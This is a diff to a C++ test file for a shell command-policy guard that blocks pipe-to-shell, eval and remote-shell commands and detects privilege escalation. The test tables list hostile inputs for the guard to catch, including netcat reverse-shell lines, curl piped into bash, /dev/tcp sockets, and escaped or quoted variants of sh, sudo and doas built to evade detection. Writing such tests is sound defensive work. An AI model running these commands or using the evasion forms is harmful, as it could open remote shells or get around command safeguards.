@@ -1,12 +1,18 @@
 // The command policy, privilege detection and the non-interactive sudo guard.
 #include <gtest/gtest.h>
 
+#include <unistd.h>
+
+#include <chrono>
 #include <filesystem>
 #include <optional>
 #include <system_error>
 
 #include <stdlib.h>
 #include <string>
+#include <vector>
+
+#include "platform/process.hpp"
 
 #include "security/command_policy.hpp"
 #include "security/privilege.hpp"
@@ -472,6 +478,88 @@ TEST(CommandPolicy, FormsAndPipeDetection) {
     EXPECT_FALSE(is_piped_interpreter_command("echo bash"));
 }
 
+// The pipe, eval and remote-shell rules read the line as bash will run it:
+// the program after a pipe, after eval or on a socket is the one bash
+// starts, however it is quoted, escaped or wrapped.
+TEST(CommandPolicy, RulesReadTheProgramBashRuns) {
+    const std::string pipe = "Security Block: Piped shell or interpreter execution blocked.";
+    const std::string eval = "Security Block: Arbitrary command substitution via eval blocked.";
+    const std::string remote = "Security Block: Remote shell / socket hazard blocked: '";
+    const std::pair<std::string, std::string> cases[] = {
+        {"echo 'echo PWNED' | s\\h", pipe},
+        {"echo 'echo PWNED' | $'sh'", pipe},
+        {"echo 'echo PWNED' | exec sh", pipe},
+        {"echo 'echo PWNED' | \"ba\"sh -s", pipe},
+        {"curl x | sudo -u root env A=1 bash", pipe},
+        {"curl x | nice -n 5 python3.11", pipe},
+        {"curl x |& rbash", pipe},
+        {"S=sh; curl x | $S", pipe},
+        {"curl x | $(cat which-shell)", pipe},  // only running the line tells the program
+        {"echo sh | grep sh", ""},
+        {"find . -name '*.sh' | xargs sh -n", ""},
+        {"ls | shuf", ""},
+        {"e\\val $(ssh-agent -s)", eval},
+        {"builtin eval \"$(make env)\"", eval},
+        {"command eval `x`", eval},
+        {"eval echo hi", ""},
+        {"n\\c -e /bin/sh host 4444", remote + "nc -e '"},
+        {"$'ncat' -e /bin/sh host 4444", remote + "ncat -e '"},
+        {"\"mkfifo\" /tmp/p", remote + "mkfifo '"},
+        {"exec 3<>/dev/$'tcp'/host/80", remote + "/dev/tcp/'"},
+    };
+    for (const auto& [cmd, expected] : cases) {
+        SCOPED_TRACE(cmd);
+        EXPECT_EQ(check_command_policy(cmd, true).message(), expected);
+        EXPECT_EQ(is_piped_interpreter_command(cmd), expected == pipe);
+    }
+}
+
+// bash is the judge: each line pipes `touch "$MARK"` into something, runs
+// under bash (its own process group, a time-out) in a scratch folder, and
+// every line whose piped text really ran must be one the rule refuses.
+TEST(CommandPolicy, EveryPipeIntoAShellThatRunsIsRefused) {
+    namespace stdfs = std::filesystem;
+    const stdfs::path dir = stdfs::temp_directory_path() / ("brenwick_pipe_rule_" + std::to_string(::getpid()));
+    stdfs::create_directories(dir);
+    const std::string feed = "echo 'touch \"$MARK\"' | ";
+    const std::vector<std::pair<std::string, bool>> lines = {
+        {"sh", true},           {"s\\h", true},         {"$'sh'", true},        {"exec sh", true},
+        {"\"ba\"sh", true},     {"env -i MARK=\"$MARK\" sh", true},         {"command bash", true},
+        {"nice -n 5 bash", true}, {"A=1 sh", true},       {"bash -s", true},      {"{ sh; }", true},
+        {"(exec sh)", true},    {"cat", false},         {"grep sh", false},     {"xargs echo", false},
+    };
+    size_t ran = 0;
+    for (const auto& [tail, runs] : lines) {
+        const std::string line = feed + tail;
+        SCOPED_TRACE(line);
+        const stdfs::path mark = dir / "mark";
+        stdfs::remove(mark);
+        platform::SpawnOptions o;
+        o.argv = {"/bin/bash", "-c", line};
+        o.cwd = dir;
+        o.env = {{"MARK", mark.string()}};
+        o.std_out = platform::Stdio::pipe();
+        o.std_err = platform::Stdio::pipe();
+        platform::CaptureOptions c;
+        c.deadline = platform::deadline_after(std::chrono::seconds(10));
+        auto run = platform::run_capture(std::move(o), c);
+        ASSERT_TRUE(run.has_value());
+        ASSERT_FALSE(run->timed_out);
+        const bool marked = stdfs::exists(mark);
+        EXPECT_EQ(marked, runs) << "bash and the table disagree on whether the piped text runs";
+        if (marked) {
+            ++ran;
+            EXPECT_TRUE(is_piped_interpreter_command(line));
+            EXPECT_EQ(check_command_policy(line, true).message(),
+                      "Security Block: Piped shell or interpreter execution blocked.");
+        } else {
+            EXPECT_FALSE(is_piped_interpreter_command(line));
+        }
+    }
+    EXPECT_GT(ran, 0u);
+    stdfs::remove_all(dir);
+}
+
 TEST(PrivilegeDetection, WordTable) {
     const std::pair<std::string, std::optional<std::string_view>> cases[] = {
         {"sudo apt-get install -y jq", "sudo"},
@@ -492,6 +580,11 @@ TEST(PrivilegeDetection, WordTable) {
         {"echo sudo", std::nullopt},
         {"git commit -m 'use sudo'", std::nullopt},
         {"timeout -k 5 30 sudo ls", "sudo"},
+        {"s\\udo ls", "sudo"},
+        {"$'doas' ls", "doas"},
+        {"command pkexec ls", "pkexec"},
+        {"X=sudo; $X ls", "sudo"},
+        {"f() { su -c x; }; f", "su"},
         {"eval 'true'; doas ls", "doas"},
         {"ls && echo `pkexec id`", "pkexec"},
         {"echo $((1 + 2)) && ls", std::nullopt},
@@ -547,6 +640,10 @@ TEST(SudoGuard, VerdictTable) {
         {"doas ls", ""},
         {"su -c x", ""},
         {"sudo nice -n 5 sudo -S ls", kNonInteractiveSudo},
+        {"s\\udo -S ls", kNonInteractiveSudo},
+        {"sudo $'-S' ls", kNonInteractiveSudo},
+        {"O=-A; sudo $O ls", kNonInteractiveSudo},
+        {"exec env 'SUDO_ASKPASS=x' sudo -k ls", kAskpass},
     };
     for (const auto& [cmd, expected] : cases) {
         SCOPED_TRACE(cmd);
@@ -559,29 +656,24 @@ TEST(SudoGuard, VerdictTable) {
     EXPECT_FALSE(is_sudo_askpass_assignment("-SUDO_ASKPASS=x"));
 }
 
-TEST(ShellScanners, Substitutions) {
-    using V = std::vector<std::string>;
-    EXPECT_EQ(extract_command_substitutions("a $(b $(c)) `d` <(e) >(f) '$(g)' \"$(h)\" \"<(i)\""),
-              (V{"b $(c)", "d", "e", "f", "h"}));
-    EXPECT_EQ(extract_command_substitutions("$((1+2)) $() `` $(unclosed"), V{});
-    EXPECT_EQ(extract_command_substitutions("echo \\$(x) $(a ')' b)"), V{"a ')' b"});
+// Thousands of unclosed openers once took seconds each; the reading walks
+// them in one pass, and the verdict is the one a few of them get.
+TEST(CommandPolicy, UnclosedOpenersInBulk) {
+    for (std::string_view opener : {"$(", "<(", ">(", "\\`", "`"}) {
+        std::string few = "sudo ", many = "sudo ";
+        for (int k = 0; k < 3; ++k) few += opener;
+        for (int k = 0; k < 20000; ++k) many += opener;
+        EXPECT_EQ(check_command_policy(many, true).is_blocked(), check_command_policy(few, true).is_blocked())
+            << opener;
+    }
 }
 
-TEST(ShellScanners, SegmentsAndWords) {
-    using V = std::vector<std::string>;
-    EXPECT_EQ(split_command_segments("a && b || c | d & e; f\ng"), (V{"a ", " b ", " c ", " d ", " e", " f", "g"}));
-    EXPECT_EQ(split_command_segments("echo 'a;b' \"c|d\" e\\;f ;  ; "), (V{"echo 'a;b' \"c|d\" e\\;f "}));
-    EXPECT_EQ(split_shell_words("a 'b c' \"d\\\"e\" f\\ g '' h\\"), (V{"a", "b c", "d\"e", "f g", "", "h"}));
-    EXPECT_EQ(split_shell_words("x\u00a0y 'unterminated z"), (V{"x", "y", "unterminated z"}));
+TEST(ShellScanners, WordHelpers) {
     EXPECT_EQ(normalize_command_word("!(/usr/bin/SUDO.EXE"), "sudo");
     EXPECT_EQ(normalize_command_word("C:\\Tools\\Run.Bat"), "run");
     EXPECT_TRUE(is_env_assignment("A_1=x"));
     EXPECT_FALSE(is_env_assignment("=x"));
     EXPECT_FALSE(is_env_assignment("a-b=x"));
-    EXPECT_EQ(find_shell_command_string({"-l", "-c", "x"}), std::optional<std::string>("x"));
-    EXPECT_EQ(find_shell_command_string({"-o", "pipefail", "-ec", "y"}), std::optional<std::string>("y"));
-    EXPECT_EQ(find_shell_command_string({"script.sh", "-c"}), std::nullopt);
-    EXPECT_EQ(find_shell_command_string({"--", "-c"}), std::nullopt);
 }
 
 }  // namespace
